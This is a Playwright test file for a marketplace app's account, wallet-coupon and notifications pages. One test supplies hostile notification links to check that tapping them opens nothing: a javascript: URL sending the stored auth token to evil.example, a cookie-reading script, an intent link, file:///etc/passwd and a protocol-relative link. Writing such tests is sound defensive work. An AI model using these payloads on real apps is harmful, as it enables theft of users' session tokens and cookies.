// The account tab, the wallet with its coupons and the administrators'
// notifications, as a signed-in user meets them, against the stand-in backend.
// Set E2E_SHOTS to a folder to keep screenshots of these pages there.
import assert from 'node:assert/strict';
import { mkdirSync } from 'node:fs';
import { join } from 'node:path';
import { test } from 'node:test';

import type { Page } from 'playwright-core';

import {
  apiUrl,
  type AppPage,
  browserPerFile,
  DEMO_PASSWORD,
  expectAccessible,
  expectRequests,
  expectText,
  signIn,
} from './harness';

/**
 * Drives the app's account, wallet and notifications pages in a browser and checks what they draw
 * against what the backend stores. Tests sign in through the page, while helpers talk to the API
 * directly with `fetch` to learn a balance or register a buyer without touching the browser. Steps
 * that load data run inside `expectRequests`, so the API calls they cause are checked along with
 * the text. The coupon test registers its own account because redeeming changes a wallet; the
 * others sign in as existing demo users. `labelBoxes` measures layout within the page for the
 * font-scale test.
 */
const browser = browserPerFile();

/** A form POST to the API; yields the JSON answer. */
async function apiPost(path: string, fields: Record<string, string>): Promise<any> {
  // `URLSearchParams` does the form encoding, so values holding "@" or "&" arrive intact.
  const response = await fetch(`${apiUrl}${path}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
    body: new URLSearchParams(fields).toString(),
  });
  // The body is parsed before the status is checked because a refusal carries its reason in `msg`.
  // An answer that isn't JSON therefore rejects here, before the error below can name the path.
  const answer = await response.json();
  if (!response.ok) throw new Error(`POST ${path} answered ${response.status}: ${answer.msg}`);
  return answer;
}

/** The balance line the backend gives `login` right now (other flows may have spent some). */
async function balanceLine(login: string): Promise<string> {
  // This signs in separately from the browser, so the balance can be read before any page is open.
  const { token } = await apiPost('/auth/login', {
    email_or_username: login,
    password: DEMO_PASSWORD,
  });
  const response = await fetch(`${apiUrl}/account/details?api_key=${encodeURIComponent(token)}`);
  const { data } = await response.json();
  // Currency and balance are joined by one space to match the text on the page, as in "USD 10.00".
  return `${data.currency} ${data.balance}`;
}

async function screenshot(page: Page, name: string): Promise<void> {
  const dir = process.env.E2E_SHOTS;
  // An unset or empty variable skips the picture, so a normal run writes no files.
  if (!dir) return;
  // With `recursive`, a folder that already exists is no error, so each call can ask for it.
  mkdirSync(dir, { recursive: true });
  await page.screenshot({ path: join(dir, `${name}.png`) });
}

async function openAccountTab(page: AppPage): Promise<void> {
  // The click and the wait for the details both sit inside the callback, so the request is tied to
  // opening the tab. Callers can rely on the details being drawn once this returns.
  await expectRequests(page, async () => {
    await page.getByRole('tab', { name: 'Account', exact: true }).click();
    await expectText(page, 'Account details');
  }, ['GET /account/details']);
}

test('the account tab shows a buyer with picture, name, balance and details, no author tools', async () => {
  // The balance is read from the API just before the page loads it; a flow spending from this
  // wallet in between would make the two differ.
  const expectedBalance = await balanceLine('ada');
  const page = await browser.openApp();
  await signIn(page, 'ada');
  await openAccountTab(page);
  await expectText(page, 'Ada Lindqvist');
  await expectText(page, '@ada');
  await expectText(page, 'Wallet balance');
  await expectText(page, expectedBalance);
  await expectText(page, 'ada@dudezar.test');
  await page.getByRole('img', { name: 'Profile picture' }).waitFor();
  // `count()` doesn't wait, so this absence means something only after the texts and the picture
  // above have appeared.
  assert.equal(await page.getByRole('button', { name: 'My Products' }).count(), 0);
  const copy = await page.getByRole('button', { name: 'Copy Username' }).boundingBox();
  // `boundingBox()` gives null for an element that isn't visible, hence the check before the size.
  assert.ok(copy && copy.width >= 48 && copy.height >= 48, 'the copy button is a 48 px target');
  await expectAccessible(page, 'the account page');
  await screenshot(page, 'account');

  // Leaving the tab and coming back loads the account afresh.
  await page.getByRole('tab', { name: 'Items', exact: true }).click();
  // The helper expects `GET /account/details` again, so a page that merely showed its earlier data
  // would fail here.
  await openAccountTab(page);
});

test('a buyer without a picture shows initials; logout leads back to sign-in', async () => {
  const page = await browser.openApp();
  await signIn(page, 'ben');
  await openAccountTab(page);
  await expectText(page, 'Ben Okafor');
  // The initials are the first letters of both names: Ben Okafor gives "BO".
  await expectText(page, 'BO');
  await page.getByRole('button', { name: 'Logout', exact: true }).click();
  await expectText(page, 'Welcome back');
});

test('an author sees "My Products", which opens the product list above the frame', async () => {
  const page = await browser.openApp();
  await signIn(page, 'kai');
  await openAccountTab(page);
  await expectText(page, 'Kai Moreno');
  await screenshot(page, 'account-author');
  const button = page.getByRole('button', { name: 'My Products', exact: true });
  const box = await button.boundingBox();
  assert.ok(box && box.height >= 44, 'the "My Products" button is a full-height button');
  await button.click();
  await page.getByRole('button', { name: 'Back', exact: true }).waitFor();
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await expectText(page, 'Account details');
});

/** Opens the drawer and goes to the page of `entry`. */
async function openFromDrawer(page: Page, entry: string): Promise<void> {
  await page.getByRole('button', { name: 'Open navigation menu' }).click();
  await expectText(page, 'Marketplace dashboard');
  const button = page.getByRole('button', { name: entry, exact: true });
  // A trial click waits until the drawer has slid in and nothing covers the entry.
  await button.click({ trial: true });
  await button.click();
}

/** A new account with an empty wallet, so the coupons it redeems are its own. */
async function newBuyer(): Promise<string> {
  // The current milliseconds in base 36 keep the name short and let the test run repeatedly
  // against the same backend without meeting a name already taken.
  const username = `coupon${Date.now().toString(36)}`;
  await apiPost('/auth/register', {
    firstname: 'Cora',
    lastname: 'Upton',
    username,
    email: `${username}@dudezar.test`,
    password: DEMO_PASSWORD,
    password_confirmation: DEMO_PASSWORD,
  });
  return username;
}

test('redeeming a demo coupon raises the balance once; the second try is refused', async () => {
  const username = await newBuyer();
  const page = await browser.openApp();
  // Declared ahead of the flow because its second redemption is meant to be refused.
  page.expectHttpError(422);
  await signIn(page, username);
  await expectRequests(page, async () => {
    await openFromDrawer(page, 'Wallet');
    await expectText(page, 'USD 0.00');
  }, ['GET /account/details']);
  await expectAccessible(page, 'the wallet page');

  const field = page.getByLabel('Coupon code', { exact: true });
  const apply = page.getByRole('button', { name: 'Apply coupon', exact: true });
  // The spaces around the code are deliberate: it must be accepted as if typed without them.
  await field.fill('  WELCOME10 ');
  // Two requests are expected: the redemption, then a reload of the account, which brings the new
  // balance of 0.00 + 10.00.
  await expectRequests(page, async () => {
    await apply.click();
    await expectText(page, 'Coupon applied: USD 10.00 was added to your wallet.');
    await expectText(page, 'USD 10.00');
  }, ['POST /wallet/coupon/redeem', 'GET /account/details']);
  // Success empties the field, whereas the refusal further down leaves the code there to be
  // corrected.
  assert.equal(await field.inputValue(), '');

  await field.fill('WELCOME10');
  // Enter must submit just as the button does. A refused coupon changes no balance, so no account
  // reload is expected this time.
  await expectRequests(page, async () => {
    await field.press('Enter');
    await expectText(page, 'You have already used this coupon.');
  }, ['POST /wallet/coupon/redeem']);
  // The refusal must also carry the `alert` role, which lets screen readers announce it.
  await page.getByRole('alert').filter({ hasText: 'You have already used this coupon.' }).waitFor();
  assert.equal(await field.inputValue(), 'WELCOME10');
  // The earlier success message has to give way to the refusal. `exact: false` matches the start
  // of its longer sentence.
  assert.equal(await page.getByText('Coupon applied', { exact: false }).count(), 0);
  await expectText(page, 'USD 10.00');

  // The header's refresh reloads the balance and keeps the message.
  await expectRequests(
    page,
    () => page.getByRole('button', { name: 'Refresh', exact: true }).click(),
    ['GET /account/details'],
  );
  await expectText(page, 'USD 10.00');
  await expectText(page, 'You have already used this coupon.');
  await screenshot(page, 'wallet');
});

test('the notifications page lists the announcements; one with a link opens in a new tab', async () => {
  const page = await browser.openApp();
  // The announcements' links lead outside; the new tab gets a stand-in page.
  await page
    .context()
    .route('https://example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }),
    );
  await signIn(page, 'ben');
  await expectRequests(page, async () => {
    await openFromDrawer(page, 'Notifications');
    await expectText(page, 'Winter sale is on');
  }, ['GET /notifications']);
  const asked = page.apiRequests.find((r) => r.path === '/notifications');
  // If no such request was recorded, `asked?.query` is undefined, which doesn't equal `{}`, so the
  // check fails in that case too.
  assert.deepEqual(asked?.query, {}, 'the list is asked for without parameters');
  for (const title of ['Author tools in the app', 'Scheduled maintenance', 'Welcome to DU Dezar']) {
    await expectText(page, title);
  }
  await expectAccessible(page, 'the notifications page');
  await screenshot(page, 'notifications');

  // Only the announcements with a link are links.
  const links = page.getByRole('link');
  assert.equal(await links.count(), 2);
  // Waiting for the new page starts before the click; clicking first could let the event pass
  // unseen.
  const [opened] = await Promise.all([
    page.context().waitForEvent('page'),
    page.getByRole('link', { name: /^Winter sale is on/ }).click(),
  ]);
  await opened.waitForLoadState();
  assert.equal(opened.url(), 'https://example.com/du-dezar/winter-sale');
});

test('a notification whose link is not a web address opens nothing when tapped', async () => {
  const page = await browser.openApp();
  // Each entry tests a different way past a simple check of the address: a script, the same in
  // capitals behind whitespace, schemes for other apps and local files, and an address with no
  // scheme, which a browser would complete with that of the current page.
  const hostile = [
    [
      'Script link',
      'javascript:fetch("https://evil.example/?t="+localStorage.getItem("auth_token"))',
    ],
    ['Shouted script link', ' \tJAVASCRIPT:alert(document.cookie)'],
    ['Intent link', 'intent://x#Intent;scheme=https;package=com.evil;end'],
    ['File link', 'file:///etc/passwd'],
    ['Protocol-relative link', '//evil.example/steal'],
  ];
  const safe = ['Web link', 'https://example.com/du-dezar/winter-sale'];
  // The backend's own answer (its CORS grant included) with these announcements in it. The
  // app asks for the list with an empty query ("…/notifications?").
  const notificationsUrl = `${apiUrl}/notifications`;
  // Cutting the address at "?" makes ".../notifications?" and ".../notifications" compare equal.
  await page.route(
    (url) => url.href.split('?')[0] === notificationsUrl,
    async (route) => {
      // Other methods, such as a CORS preflight, go on to the backend unchanged.
      if (route.request().method() !== 'GET') return route.continue();
      const response = await route.fetch();
      const notifications = [...hostile, safe].map(([title, link]) => ({ title, link }));
      // Passing `response` keeps the backend's status and headers, while `json` replaces the body.
      await route.fulfill({ response, json: { notifications } });
    },
  );
  await page
    .context()
    .route('https://example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }),
    );
  // Both listeners are attached before the first tap, so a tab or dialog is recorded even if it
  // appears and vanishes between steps.
  const opened: string[] = [];
  page.context().on('page', (other) => opened.push(other.url()));
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a listener exists, Playwright leaves the dialog to it; without the dismissal the page
    // would stay blocked.
    void dialog.dismiss();
  });
  await signIn(page, 'ben');
  await openFromDrawer(page, 'Notifications');
  await expectText(page, 'Web link');
  // Taken once the list is showing, so a tap that navigates within the same tab shows up as a
  // changed address.
  const appAddress = page.url();

  for (const [title] of hostile) {
    await page.getByRole('link', { name: new RegExp(`^${title}`) }).click();
  }
  // The web link after them still opens: the taps above reached the card.
  const [outside] = await Promise.all([
    page.context().waitForEvent('page'),
    page.getByRole('link', { name: /^Web link/ }).click(),
  ]);
  await outside.waitForLoadState();
  assert.equal(outside.url(), safe[1]);
  // The one page allowed is the web link's own; the message lists the addresses if there were
  // more.
  assert.equal(opened.length, 1, `pages opened: ${opened.join(', ')}`);
  assert.deepEqual(dialogs, []);
  assert.equal(page.url(), appAddress);
  await expectText(page, 'Script link');
});

/** Each of `labels` as drawn: its left edge, its height and its line height. */
async function labelBoxes(page: Page, labels: string[]) {
  // The function runs inside the page and can't see variables of the test, so the labels are
  // handed over as an argument.
  return page.evaluate((wanted) => {
    const all = [...document.querySelectorAll<HTMLElement>('div[dir]')];
    return wanted.map((text) => {
      // Requiring no child elements picks the text itself rather than a container whose
      // `innerText` would read the same.
      const label = all.find((el) => el.children.length === 0 && el.innerText.trim() === text);
      if (!label) throw new Error(`no text ${text}`);
      const value = label.nextElementSibling as HTMLElement | null;
      const style = getComputedStyle(label);
      const box = label.getBoundingClientRect();
      const row = label.parentElement!.getBoundingClientRect();
      // `offCentre` compares vertical middles: a label at 100 with height 20 in a row at 96 with
      // height 28 gives |110 - 110| = 0. A line height of "normal" parses to NaN, so 1.3 times the
      // font size stands in, 18.2 for 14 px. With no value beside the label, `valueLeft` is NaN,
      // and the alignment check then fails because comparisons with NaN are false.
      return {
        text,
        offCentre: Math.abs(box.top + box.height / 2 - (row.top + row.height / 2)),
        height: label.getBoundingClientRect().height,
        line: parseFloat(style.lineHeight) || parseFloat(style.fontSize) * 1.3,
        valueLeft: value?.getBoundingClientRect().left ?? NaN,
      };
    });
  }, labels);
}

test('account details keep one column for values and whole label words at font scale 2.0', async () => {
  const page = await browser.openApp();
  await signIn(page, 'ada');
  await openAccountTab(page);
  const labels = ['Email', 'Username', 'Registered'];
  const boxes = await labelBoxes(page, labels);
  for (const box of boxes) {
    assert.ok(box.offCentre < 1, `"${box.text}" is centred in its line (${box.offCentre}px off)`);
  }
  const lefts = boxes.map((box) => box.valueLeft);
  // Left edges are compared with the first one, allowing under a pixel for rounding.
  assert.ok(
    lefts.every((left) => Math.abs(left - lefts[0]) < 1),
    `values line up: ${lefts}`,
  );

  // The system's largest font scale: every text twice its size (as on the phone).
  await page.evaluate(() => {
    for (const el of document.querySelectorAll<HTMLElement>('div[dir], span')) {
      const style = getComputedStyle(el);
      const size = parseFloat(style.fontSize);
      const line = parseFloat(style.lineHeight);
      el.style.fontSize = `${size * 2}px`;
      // A line height of "normal" is left alone, since the browser derives it from the enlarged
      // font size.
      if (!Number.isNaN(line)) el.style.lineHeight = `${line * 2}px`;
    }
  });
  // The labels are measured again because heights and line heights have changed. One line of 40 px
  // stays under the limit of 60; a label broken over two lines would be 80 and fail.
  for (const box of await labelBoxes(page, labels)) {
    assert.ok(box.height < box.line * 1.5, `"${box.text}" stays on one line (${box.height}px)`);
  }
});
